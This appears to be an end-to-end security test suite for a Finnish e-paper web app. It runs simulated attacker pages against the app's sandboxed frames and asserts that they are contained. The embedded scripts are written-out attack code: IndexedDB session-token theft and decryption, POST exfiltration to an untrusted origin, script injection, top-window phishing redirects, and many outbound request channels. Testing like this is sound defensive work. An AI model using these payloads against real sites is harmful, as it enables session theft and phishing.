import { strToU8, zipSync } from 'fflate';
import type { Browser, BrowserContext, Page } from 'playwright-core';
import { afterAll, beforeAll, beforeEach, describe, expect, it } from 'vitest';
import { type RunningServer, startServer } from '../../server/app.ts';
import { launch, PHONE } from './browser.ts';
import { startUntrustedOrigin, type UntrustedOrigin } from './untrusted-origin.ts';

/**
 * Pages that the app shows but does not vouch for, tried as an attacker would: a stored e-paper
 * issue's page, and a partner's page in a framed custom page on a second https origin that the app
 * does not trust. That origin records every request, so what got out is read on its side.
 *
 * Chromium's popup blocker lets a page open a window only from a tap of the reader. Playwright turns
 * the blocker off by default: the stored issue is tried so, where nothing but the app stops a
 * window, and the partner's page in a browser with the blocker on, as a reader's browser has it.
 */

let browser: Browser;
let blocking: Browser;
let app: RunningServer;
let untrusted: UntrustedOrigin;

beforeAll(async () => {
  [browser, blocking, app, untrusted] = await Promise.all([
    launch(),
    launch({ popupBlocker: true }),
    startServer({ port: 0, quiet: true }),
    startUntrustedOrigin(),
  ]);
});

afterAll(async () => {
  await Promise.all([browser?.close(), blocking?.close(), app?.close(), untrusted?.close()]);
});

beforeEach(() => {
  untrusted.seen.length = 0;
  untrusted.answers.clear();
});

const at = (path: string) => `${untrusted.origin}${path}`;
const seenPaths = () => untrusted.seen.map((request) => request.path);
const html = (body: string) => ({ type: 'text/html; charset=utf-8', body });

/** What the app and the browser showed of a page's attempts: dialogs and new windows. */
function watchEscapes(context: BrowserContext, page: Page) {
  const dialogs: string[] = [];
  const windows: string[] = [];
  page.on('dialog', (dialog) => {
    dialogs.push(dialog.message());
    void dialog.dismiss();
  });
  context.on('page', (opened) => windows.push(opened.url()));
  return { dialogs, windows };
}

/** The app in a fresh phone context that reaches the untrusted server despite its certificate. */
async function openApp(prepare?: (context: BrowserContext) => Promise<unknown>, from = browser) {
  const context = await from.newContext({ ...PHONE, ignoreHTTPSErrors: true });
  await prepare?.(context);
  const page = await context.newPage();
  await page.goto(`${app.url}/?e2e`);
  await page.waitForFunction(() => window.__zentoria !== undefined);
  await page.locator('.page-current').waitFor();
  return { context, page };
}

const navigate = (page: Page, route: string) =>
  page.evaluate((path) => window.__zentoria?.toolkit.navigate(path), route);

/** Adds a framed custom page of `url` to the configuration's sections, as a publisher would. */
function withFramedSection(url: string, extra: Record<string, unknown> = {}) {
  return (context: BrowserContext) =>
    context.route(`${app.url}/api/config.json`, async (route) => {
      const response = await route.fetch();
      const config = await response.json();
      config.sections.push({
        id: 'kumppani',
        title: 'Kumppani',
        type: 'custom',
        render: 'frame',
        noPtr: true,
        url,
        ...extra,
      });
      await route.fulfill({ response, json: config });
    });
}

/**
 * A partner's page that tries, as it loads, to show dialogs over the app, open a window and move
 * the app to its own page, and tries the window and the move again at a tap on its button. What
 * each try gave is written on its body.
 */
function partnerPage(): string {
  const script = `
var origin = ${JSON.stringify(untrusted.origin)};
function attempt(list, name, run) {
  try { var result = run(); list.push(name + ':' + (result === null ? 'null' : 'ok')); }
  catch (error) { list.push(name + ':' + error.name); }
}
var itself = [];
attempt(itself, 'alert', function () { alert('Istuntosi on vanhentunut'); });
attempt(itself, 'confirm', function () { return confirm('Kirjaudu uudelleen?') ? 1 : 0; });
attempt(itself, 'popup', function () { return window.open(origin + '/popup-itse'); });
attempt(itself, 'top', function () { top.location.href = origin + '/kalastelu-itse'; });
document.body.setAttribute('data-itse', itself.join(' '));
document.getElementById('nappi').addEventListener('click', function () {
  var tapped = [];
  attempt(tapped, 'popup', function () { return window.open(origin + '/popup-napautus'); });
  attempt(tapped, 'top', function () { top.location.href = origin + '/kalastelu-napautus'; });
  document.body.setAttribute('data-napautus', tapped.join(' '));
});`;
  return `<!doctype html><html lang="fi"><head><meta charset="utf-8"><title>Kumppani</title></head>
<body><p class="kumppani">Kumppanin sivu</p><button id="nappi" style="font-size:24px">Avaa tarjous</button>
<script>${script}</script></body></html>`;
}

describe('a framed custom page of a partner', () => {
  it('cannot show dialogs over the app, open a window without a tap, or move the app, not even after a tap', async () => {
    untrusted.answers.set('/kumppani.html', html(partnerPage()));
    untrusted.answers.set('/popup-napautus', html('<p>Tarjous</p>'));
    const { context, page } = await openApp(withFramedSection(at('/kumppani.html')), blocking);
    const escapes = watchEscapes(context, page);
    await navigate(page, '/custom/kumppani/');
    const frame = page.frameLocator('.page-current iframe.qv-custom-iframe');
    await frame.locator('body[data-itse]').waitFor();
    expect(await frame.locator('body').getAttribute('data-itse')).toMatch(
      /^alert:ok confirm:ok popup:null top:/,
    );
    expect(escapes.dialogs).toEqual([]);
    expect(escapes.windows).toEqual([]);

    // A tap gives the page a window of its own, never the app.
    const popup = context.waitForEvent('page');
    await frame.locator('#nappi').click();
    await Promise.race([
      frame.locator('body[data-napautus]').waitFor(),
      page
        .waitForURL((url) => !url.href.startsWith(app.url))
        .then(() => {
          throw new Error(`The partner's page moved the app to ${page.url()}`);
        }),
    ]);
    await (await popup).waitForURL(at('/popup-napautus'));
    expect(escapes.windows).toHaveLength(1);
    expect(await frame.locator('body').getAttribute('data-napautus')).toMatch(/^popup:ok top:/);
    // A move of the app would have reached the partner's server before a request sent after it.
    await page.evaluate((address) => fetch(address, { mode: 'no-cors' }).then(() => true), at('/merkki'));
    expect(page.url().startsWith(app.url)).toBe(true);
    expect(await page.locator('.page-current.qv-page-custom-kumppani').count()).toBe(1);
    expect(seenPaths().filter((path) => path.startsWith('/kalastelu'))).toEqual([]);
    expect(escapes.dialogs).toEqual([]);
    await context.close();
  });
});

/** Evaluates `expression` in the app's page through the debugging protocol, which grants no tap. */
async function quietEvaluator(context: BrowserContext, page: Page) {
  const cdp = await context.newCDPSession(page);
  return async (expression: string): Promise<unknown> => {
    const { result, exceptionDetails } = await cdp.send('Runtime.evaluate', {
      expression,
      awaitPromise: true,
      returnByValue: true,
    });
    if (exceptionDetails) throw new Error(exceptionDetails.exception?.description ?? exceptionDetails.text);
    return result.value;
  };
}

/**
 * The script of a stored issue that reaches, with no tap, for the app through `parent` and `top`:
 * the sealed session in its IndexedDB, decrypted with the key kept beside it and sent out with its
 * `fetch`; code run in its window by a timer's string and by a script element added to its page; a
 * window, a dialog, a move of the app; and its own window and dialog. It tells what each try gave
 * in a message to the top window, before the moves.
 */
function storedAttack(target: string): string {
  return `(function () {
  var target = ${JSON.stringify(target)};
  var tried = [];
  var stolen = '';
  function note(name, value) { tried.push(name + ':' + value); }
  function attempt(name, run) {
    try {
      var result = run();
      if (result && typeof result.then === 'function') {
        return result.then(function (value) { note(name, value === undefined ? 'ok' : value); },
          function (error) { note(name, (error && error.name) || 'error'); });
      }
      note(name, result === null ? 'null' : result === undefined || typeof result === 'object' ? 'ok' : result);
    } catch (error) {
      note(name, error.name);
    }
    return Promise.resolve();
  }
  function readSession(w) {
    return new Promise(function (resolve, reject) {
      var open = w.indexedDB.open('zentoria-secrets');
      open.onerror = function () { reject(open.error); };
      open.onsuccess = function () {
        var db = open.result;
        if (!db.objectStoreNames.contains('secrets')) { resolve('empty'); return; }
        var store = db.transaction('secrets').objectStore('secrets');
        var keys = store.getAllKeys();
        var values = store.getAll();
        values.onsuccess = function () {
          var key, sealed;
          keys.result.forEach(function (name, at) {
            if (name === 'session-key') key = values.result[at];
            else if (String(name).indexOf('v:') === 0) sealed = values.result[at];
          });
          if (!key || !sealed) { resolve('empty'); return; }
          w.crypto.subtle.decrypt({ name: 'AES-GCM', iv: sealed.iv }, key, sealed.data).then(function (plain) {
            stolen = new TextDecoder().decode(plain);
            resolve('token');
          }, reject);
        };
      };
    });
  }
  var through = ['parent', 'top'];
  var reads = through.map(function (via) {
    var w = window[via];
    attempt(via + '-local', function () { return w.localStorage.length > 0 ? 'read' : 'empty'; });
    attempt(via + '-timer', function () { w.setTimeout("document.documentElement.setAttribute('data-vieras', 'ajastin')", 0); });
    attempt(via + '-script', function () {
      var script = w.document.createElement('script');
      script.src = new URL('paha.js', location.href).href;
      w.document.head.appendChild(script);
    });
    attempt(via + '-open', function () { return w.open(target + via + '-open'); });
    attempt(via + '-alert', function () { w.alert('Hyökkäys ' + via); });
    return attempt(via + '-storage', function () { return readSession(w); });
  });
  attempt('open', function () { return window.open(target + 'open'); });
  attempt('alert', function () { alert('Hyökkäys'); });
  Promise.all(reads).then(function () {
    return Promise.all(through.map(function (via) {
      return attempt(via + '-fetch', function () {
        return window[via].fetch(target + via + '-fetch', { method: 'POST', mode: 'no-cors', body: stolen || 'ei' }).then(function () { return 'sent'; });
      });
    }));
  }).then(function () {
    top.postMessage({ vieras: tried.join(' ') }, '*');
    attempt('parent-location', function () { parent.location.href = target + 'parent-location'; });
    attempt('top-location', function () { top.location.href = target + 'top-location'; });
  });
})();`;
}

/**
 * The app, with the demo subscriber logged in (a sealed session to steal) and a stored issue made of
 * `files` downloaded and open in the reader window. The app is driven through the debugging protocol
 * only: Playwright's own evaluations count as a tap of the reader, which the frames below would share.
 * What the issue posts to the top window as `{ vieras }` is kept in the app's `__vieras`.
 */
async function openStoredIssue(files: Record<string, string>) {
  const archive = zipSync(
    Object.fromEntries(Object.entries(files).map(([name, text]) => [name, strToU8(text)])),
  );
  const context = await browser.newContext({ ...PHONE, ignoreHTTPSErrors: true });
  await context.route(/\/arkisto\.zip$/, (route) =>
    route.fulfill({ contentType: 'application/zip', body: Buffer.from(archive) }),
  );
  const page = await context.newPage();
  const escapes = watchEscapes(context, page);
  // Requests that the browser refuses (by the stored files' policy) are told as failed; what left
  // and came back is told as finished.
  const outgoing: string[] = [];
  context.on('requestfinished', (request) => {
    if (request.url().startsWith(untrusted.origin)) outgoing.push(request.url());
  });
  await page.goto(`${app.url}/?e2e`);
  const quiet = await quietEvaluator(context, page);
  await expect.poll(() => quiet('window.__zentoria !== undefined')).toBe(true);
  await quiet(`(async () => {
    window.__vieras = [];
    window.addEventListener('message', (event) => {
      if (event.data && typeof event.data.vieras === 'string') window.__vieras.push(event.data.vieras);
    });
    await window.__zentoria.user.loginWithCredentials('tilaaja@zentoria.fi', 'Lukija2026');
    const listing = await (await fetch('./api/epaper/zentoria/issues.json')).json();
    const answer = await (await fetch(listing[0].url_download)).json();
    await window.__zentoria.library.addIssue({ id: answer.id, label: '', coverURI: '', downloadURL: answer.url });
    window.__issueId = answer.id;
  })()`);
  expect(await quiet('window.__zentoria.user.getToken().length > 0')).toBe(true);
  await expect
    .poll(() => quiet('window.__zentoria.library.getIssues().then((list) => list[0].completed)'), {
      timeout: 20_000,
    })
    .toBe(true);
  expect(await quiet('window.__zentoria.library.openIssue(window.__issueId)')).toBe(true);
  /** The first report of the issue, each `name:value` of it as a member. */
  const report = async () => {
    await expect.poll(() => quiet('window.__vieras.length')).toBeGreaterThan(0);
    return Object.fromEntries(
      String(await quiet('window.__vieras[0]'))
        .split(' ')
        .map((entry) => entry.split(':')),
    );
  };
  /** Whatever had got out would be at the server before an answer to a request sent after it. */
  const nothingLeft = async () => {
    await quiet(`fetch(${JSON.stringify(at('/merkki'))}, { mode: 'no-cors' }).then(() => true)`);
    await expect.poll(() => seenPaths()).toContain('/merkki');
    expect(seenPaths()).toEqual(['/merkki']);
    expect(outgoing.filter((address) => address !== at('/merkki'))).toEqual([]);
  };
  return { context, page, quiet, escapes, report, nothingLeft };
}

const issueFrame = (page: Page) => page.frameLocator('#qv-reader-window iframe').frameLocator('iframe');

describe('a stored e-paper issue', () => {
  it('reaches nothing of the app through parent or top, with no tap: no session, no code in its window, no window, dialog or move, and nothing leaves', async () => {
    const target = at('/leak/');
    const { context, page, quiet, escapes, report, nothingLeft } = await openStoredIssue({
      'index.html': `<!doctype html><html lang="fi"><head><meta charset="utf-8"><title>Numero</title></head>
<body data-mode="offline"><p class="numero">Numero</p><script src="hyokkays.js"></script></body></html>`,
      'hyokkays.js': storedAttack(target),
      'paha.js': `document.documentElement.setAttribute('data-vieras', 'skripti');
fetch(${JSON.stringify(`${target}skripti`)}, { mode: 'no-cors' });`,
    });
    // Through parent the issue reaches the reader host, which holds nothing and lets nothing out;
    // the app above it is of another origin.
    const refused = 'SecurityError';
    expect(await report()).toEqual({
      'parent-local': 'empty',
      'parent-storage': 'empty',
      'parent-timer': 'ok',
      'parent-script': 'ok',
      'parent-open': 'null',
      'parent-alert': 'ok',
      'parent-fetch': 'TypeError',
      'top-local': refused,
      'top-storage': refused,
      'top-timer': refused,
      'top-script': refused,
      'top-open': refused,
      'top-alert': refused,
      'top-fetch': refused,
      open: 'null',
      alert: 'ok',
    });
    // A timer's string and an added script ran nowhere: not in the reader host, not in the app.
    const host = page.frames().find((frame) => frame.url().includes('/reader-host.html'));
    expect(await host?.evaluate(() => document.documentElement.getAttribute('data-vieras'))).toBeNull();
    expect(await quiet(`document.documentElement.getAttribute('data-vieras')`)).toBeNull();
    expect(escapes.dialogs).toEqual([]);
    expect(escapes.windows).toEqual([]);
    // The issue is still shown, and the app is where it was.
    await issueFrame(page).locator('.numero').waitFor();
    expect(page.url().startsWith(app.url)).toBe(true);
    await nothingLeft();
    await context.close();
  });

  it('sends nothing to another origin by itself: no request of any kind, no form, no window, no move', async () => {
    const target = at('/leak/');
    const script = `(function () {
  var target = ${JSON.stringify(target)};
  var tried = [];
  function attempt(name, run) {
    try { var result = run(); if (result && result.catch) result.catch(function () {}); tried.push(name); }
    catch (error) { tried.push(name + '-' + error.name); }
  }
  attempt('fetch', function () { return fetch(target + 'fetch', { method: 'POST', body: 'x', mode: 'no-cors' }); });
  attempt('xhr', function () { var x = new XMLHttpRequest(); x.open('GET', target + 'xhr'); x.send(); });
  attempt('beacon', function () { return navigator.sendBeacon(target + 'beacon', 'x'); });
  attempt('image', function () { new Image().src = target + 'image'; });
  attempt('frame', function () { var f = document.createElement('iframe'); f.src = target + 'frame'; document.body.appendChild(f); });
  attempt('socket', function () { new WebSocket(target.replace('https:', 'wss:') + 'socket'); });
  attempt('events', function () { new EventSource(target + 'events'); });
  attempt('popup', function () { window.open(target + 'popup'); });
  attempt('form', function () { document.getElementById('lomake').submit(); });
  var active = navigator.userActivation.isActive;
  top.postMessage({ vieras: 'active:' + active + ' tried:' + tried.join(',') }, '*');
  attempt('top', function () { window.top.location.href = target + 'top'; });
  attempt('away', function () { window.location.href = target + 'away'; });
})();`;
    const { context, page, escapes, report, nothingLeft } = await openStoredIssue({
      'index.html': `<!doctype html><html><head><meta charset="utf-8"><title>Numero</title>
<link rel="stylesheet" href="${target}link">
<style>body{background:url(${target}css)}</style>
<script>window.location.href = ${JSON.stringify(`${target}early`)};</script></head>
<body data-mode="offline"><p class="numero">Numero</p><img src="${target}img">
<form id="lomake" action="${target}form" method="post"><input name="x" value="1"></form>
<script src="vuoto.js"></script></body></html>`,
      'vuoto.js': script,
    });
    expect(await report()).toEqual({ active: 'false', tried: expect.stringContaining('form') });
    await issueFrame(page).locator('.numero').waitFor();
    expect(page.url().startsWith(app.url)).toBe(true);
    expect(escapes.windows).toEqual([]);
    await nothingLeft();
    await context.close();
  });

  it('still opens an outside address at a tap, outside the app, and closes at Escape from inside its page', async () => {
    const { context, page } = await openStoredIssue({
      'index.html': `<!doctype html><html lang="fi"><head><meta charset="utf-8"><title>Numero</title></head>
<body data-mode="offline"><p class="numero">Numero</p><a class="tilaa" href="${at('/tilaa')}">Tilaa</a></body></html>`,
    });
    untrusted.answers.set('/tilaa', html('<p>Tilaa lehti</p>'));
    const outside = context.waitForEvent('page');
    await issueFrame(page).locator('.tilaa').click();
    await (await outside).waitForURL(at('/tilaa'));
    // The reader stays where it was, over the app, with the focus in the issue's page.
    await issueFrame(page).locator('.numero').waitFor();
    expect(await page.locator('#qv-reader-window').isVisible()).toBe(true);
    expect(
      await issueFrame(page)
        .locator('body')
        .evaluate(() => document.hasFocus()),
    ).toBe(true);
    await page.keyboard.press('Escape');
    await page.locator('#qv-reader-window').waitFor({ state: 'detached' });
    await context.close();
  });
});
